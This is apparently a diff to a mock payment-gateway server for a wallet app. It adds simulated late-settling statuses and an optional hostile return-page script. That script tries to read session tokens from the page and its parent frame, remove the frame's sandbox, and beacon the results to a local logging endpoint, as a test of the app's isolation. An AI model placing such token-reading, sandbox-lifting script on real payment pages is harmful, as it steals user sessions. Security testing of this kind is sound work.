@@ -10,7 +10,25 @@ const maxTopUp = 1000;
 
 const couponShape = /^[A-Z0-9-]{3,20}$/;
 
-function returnPage(title: string, text: string): string {
+/**
+ * A return page that tries what a hostile page of this origin would: read the
+ * session, the app's storage and page, lift its frame's sandbox. It reports
+ * what it reached to /transaction-update/report, where the log shows it.
+ */
+const hostileScript = `<script>
+(function(){
+  var seen = {};
+  function tryRead(name, read){ try { var v = read(); seen[name] = v === null || v === undefined ? 'none' : String(v).slice(0, 40); } catch (e) { seen[name] = 'blocked'; } }
+  tryRead('token', function(){ return localStorage.getItem('secure.token'); });
+  tryRead('parentToken', function(){ return parent.localStorage.getItem('secure.token'); });
+  tryRead('parentTitle', function(){ return parent.document.title; });
+  tryRead('unsandbox', function(){ var f = window.frameElement; if (!f) return null; f.removeAttribute('sandbox'); return 'lifted'; });
+  var q = Object.keys(seen).map(function(k){ return k + '=' + encodeURIComponent(seen[k]); }).join('&');
+  new Image().src = '/transaction-update/report?' + q;
+})();
+</script>`;
+
+function returnPage(title: string, text: string, script = ''): string {
   return `<!doctype html>
 <html lang="en">
 <head>
@@ -22,7 +40,7 @@ body{margin:0;font-family:system-ui,sans-serif;background:#36BFEF;color:#fff;dis
 main{padding:24px;max-width:360px}h1{font-size:22px;margin:0 0 12px}p{margin:0;font-size:16px;line-height:1.5}
 </style>
 </head>
-<body><main><h1>${escapeHtml(title)}</h1><p>${escapeHtml(text)}</p></main></body>
+<body><main><h1>${escapeHtml(title)}</h1><p>${escapeHtml(text)}</p></main>${script}</body>
 </html>
 `;
 }
@@ -72,6 +90,21 @@ export const walletRoutes: Route[] = [
       if (!t || t.customerId !== customer.id) {
         return notFound('No top-up has this reference.', 'لا توجد عملية شحن بهذا المرجع.');
       }
+      // A scripted status goes first, one per check (a payment the gateway settles late).
+      const scripted = state.scriptedStatuses.get(reference)?.shift();
+      if (scripted !== undefined) {
+        return {
+          status: 200,
+          body: {
+            status_id: scripted,
+            reference: t.reference,
+            transaction_id: t.id,
+            amount: kwd(t.amountFils),
+            wallet: kwd(customer.walletFils),
+            ...(scripted === '2' ? { invoice_id: t.invoiceId ?? `INV-${t.id}` } : {}),
+          },
+        };
+      }
       const words = {
         pending: messages('The payment has not been completed yet.', 'لم تكتمل عملية الدفع بعد.'),
         success: messages('Your wallet has been topped up.', 'تم شحن محفظتك.'),
@@ -101,19 +134,32 @@ export const walletRoutes: Route[] = [
     handler: (req, { state }) => {
       const t = topUpByReference(state, req.query.get('reference') ?? '');
       if (!t) return html(returnPage('Unknown payment', 'No payment has this reference.'), 404);
+      const script = state.gateway.hostileReturn ? hostileScript : '';
       if (t.status === 'success') {
         return html(
           returnPage(
             'Payment received',
             `${kwd(t.amountFils)} KWD have been added to your wallet. Returning to Kavo…`,
+            script,
           ),
         );
       }
       if (t.status === 'failed') {
-        return html(returnPage('Payment cancelled', 'Nothing was charged. Returning to Kavo…'));
+        return html(
+          returnPage('Payment cancelled', 'Nothing was charged. Returning to Kavo…', script),
+        );
       }
-      return html(returnPage('Payment not finished', 'The payment page has not been completed.'));
+      return html(
+        returnPage('Payment not finished', 'The payment page has not been completed.', script),
+      );
     },
+  },
+  {
+    // Where the hostile return page reports what it reached (only the log reads it).
+    method: 'GET',
+    path: '/transaction-update/report',
+    auth: false,
+    handler: () => ({ status: 204 }),
   },
   {
     method: 'POST',
